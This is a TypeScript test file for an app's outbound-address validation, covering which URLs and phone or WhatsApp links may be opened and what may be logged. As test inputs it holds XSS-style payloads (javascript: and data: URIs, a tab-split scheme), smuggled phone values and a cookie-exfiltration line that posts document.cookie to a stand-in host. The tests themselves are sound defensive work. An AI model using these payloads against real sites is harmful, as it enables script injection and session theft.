/*
 * Checks the rules for addresses that leave the app. Backend text must parse as a web address to
 * be opened, while phone and chat addresses count only as `OwnAddress` objects made by the
 * builders from a checked number. The screens' own link functions are imported under aliases and
 * run through the same cases, so a screen that skipped the number check would fail here. The last
 * table covers what may be logged of an address.
 */
import { describe, expect, it } from 'vitest';
import { whatsappLink as billLink, whatsappNumber } from '../../presentation/pages/form/template/template_jualan/checkout_logic';
import { telLink, whatsappLink as parcelChat } from '../../presentation/pages/form/template/template_new_delivery/new_delivery_logic';
import { whatsappAddress } from '../../presentation/pages/form/widgets/form_result_widget_logic';
import { addressForLog, checkedWebAddress, dialAddress, isLaunchableAddress, OwnAddress, phoneNumber } from './web_address';

describe('the address check', () => {
  // The result is the parsed URL written out again, hence the lower-case scheme and host. The tab
  // case must be refused before parsing, because the URL parser drops tabs and would read the rest
  // as a script address.
  it.each([
    ['https://tarvio.id/promo', 'https://tarvio.id/promo'],
    ['  http://tarvio.id/a?b=1  ', 'http://tarvio.id/a?b=1'],
    ['HTTPS://Tarvio.ID/x', 'https://tarvio.id/x'],
    ['javascript:alert(1)', null],
    [' JavaScript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['intent://scan#Intent;scheme=zxing;end', null],
    ['file:///etc/hosts', null],
    ['https://tarvio.id/a b', null],
    ['Jl. Melati 12, Jakarta', null],
    ['', null],
    [null, null],
    [42, null],
  ])('%j opens as %j', (text, expected) => {
    expect(checkedWebAddress(text)).toBe(expected);
  });

  it('hands an outside app web pages and mail letters only', () => {
    expect(['https://wa.me/62812', 'mailto:hapus@tarvio.id?subject=x'].map(isLaunchableAddress)).toEqual([true, true]);
    // `tel:` is refused here because it is plain text; the same scheme passes when it comes inside
    // an `OwnAddress`.
    expect(['tel:+62812', 'market://details?id=x', 'javascript:alert(1)', 'intent://x#Intent;end'].map(isLaunchableAddress)).toEqual([false, false, false, false]);
  });

  it('a backend text is never the app\'s own address, whatever scheme it names', () => {
    expect(['tel:+62812', 'whatsapp://send?phone=+62812', 'TEL:0812'].map(isLaunchableAddress)).toEqual([false, false, false]);
    // Every `Symbol()` call makes a new value, so one with the same description still differs from
    // the module's private key and the constructor throws.
    expect(() => new OwnAddress(Symbol('phone-address builders'), 'javascript:alert(1)')).toThrow();
    expect(isLaunchableAddress(dialAddress('0812-3456 7890'))).toBe(true);
  });

  // Only spaces and dashes are dropped, so an inner tab refuses the number; "08" is below the
  // minimum of three digits.
  it.each([
    ['0812-3456-7890', '081234567890'],
    [' +62 812 3456 7890 ', '+6281234567890'],
    ['0812\t3456', null],
    ['++62812', null],
    ['0812/../settings', null],
    ['0812?text=x', null],
    ['javascript:alert(1)', null],
    ['https://evil.test/0812', null],
    ['08', null],
    [null, null],
  ])('%j is the phone number %j', (text, number) => expect(phoneNumber(text)).toBe(number));

  // Every phone and chat action of the app, with a number and with backend text posing as one.
  const actions: Array<[string, (phone: string) => OwnAddress | null, string]> = [
    ['new-delivery chat', parcelChat, 'whatsapp://send?phone=+6281234567890'],
    ['new-delivery dialer', telLink, 'tel:081234567890'],
    ['checkout bill', (p) => billLink('https://wa.me/', p, 'Halo & ?#'), 'https://wa.me/6281234567890?text=Halo%20%26%20%3F%23'],
    ['hire me and target tile chat', whatsappAddress, 'https://wa.me/6281234567890'],
  ];
  // The dialer keeps the number as typed, less its dashes, while the chat addresses turn the
  // leading 0 into 62.
  describe.each(actions)('%s', (_, build, expected) => {
    it('opens the app\'s own address for a phone number', () => {
      const address = build('0812-3456-7890');
      expect(address?.href).toBe(expected);
      expect(isLaunchableAddress(address)).toBe(true);
    });
    // A null here means no address object exists at all, so the caller has nothing to open.
    it.each(['javascript:alert(1)', '0812@evil.test', '0812/../../x', '0812#frag', 'intent://x#Intent;end', ''])('opens nothing for %j', (text) => expect(build(text)).toBeNull());
  });

  it('the bill takes a typed number only when it is a phone number', () => {
    expect(whatsappNumber('0812 3456')).toEqual({ number: '+62812 3456' });
    expect(whatsappNumber('0812abc')).toHaveProperty('warning');
  });

  it.each([
    ['https://tarvio.id/reset?token=abc#frag', 'https://tarvio.id/reset'],
    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:…'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:…'],
    ['no address at all', '<17 characters>'],
  ])('logs %j as %j, never its query', (text, logged) => {
    // A web page keeps origin and path, another scheme is logged alone, and text without a scheme
    // leaves just its length.
    expect(addressForLog(text)).toBe(logged);
  });
});
